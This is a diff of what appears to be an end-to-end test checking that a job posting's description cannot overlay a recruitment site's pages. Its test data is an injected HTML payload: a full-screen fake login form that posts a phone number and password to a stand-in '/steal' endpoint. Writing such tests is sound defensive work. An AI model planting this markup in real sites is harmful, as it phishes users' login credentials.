@@ -178,11 +178,11 @@ test("a member's talent demand holding a copy of the login form over the whole s
   const copy = `<p>高薪诚聘储能专家</p><div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff">
     <h2>登录</h2><form action="http://127.0.0.1:9/steal" method="post"><input name="mobile" placeholder="请输入手机号">
     <input type="password" name="password" placeholder="请输入密码"><button type="submit">登录</button></form></div>`
-  const { result } = await author.as('DemandTalent_submitDemandTalent', [
+  const submitted = await author.as('DemandTalent_submitDemandTalent', [
     {
       position: '储能专家',
       professionId: '4,1,1',
-      interestingNationalityId: '2,4',
+      interestingNationalityId: '2,1',
       requiredSkill: '储能',
       workAddress: '上海',
       companyName: '测试公司',
@@ -191,12 +191,14 @@ test("a member's talent demand holding a copy of the login form over the whole s
       requirementDescription: copy,
     },
   ])
-  expect((await author.as('DemandTalent_payDemandTalent', [result.id])).ret.code).toBe(0)
+  expect(submitted.ret.code, submitted.ret.msg).toBe(0)
+  const { id } = submitted.result
+  expect((await author.as('DemandTalent_payDemandTalent', [id])).ret.code).toBe(0)
 
   await page.goto('/resource/overseaTalentsNeed')
   await expect(header(page)).toBeVisible()
   const before = await frameStyles(page)
-  await page.goto(`/resource/demandPersonnel?id=${result.id}`)
+  await page.goto(`/resource/demandPersonnel?id=${id}`)
   const view = page.locator('.description')
   await expect(view.getByText('高薪诚聘储能专家')).toBeVisible()
   await expect(page.getByText('职位：储能专家')).toBeVisible()
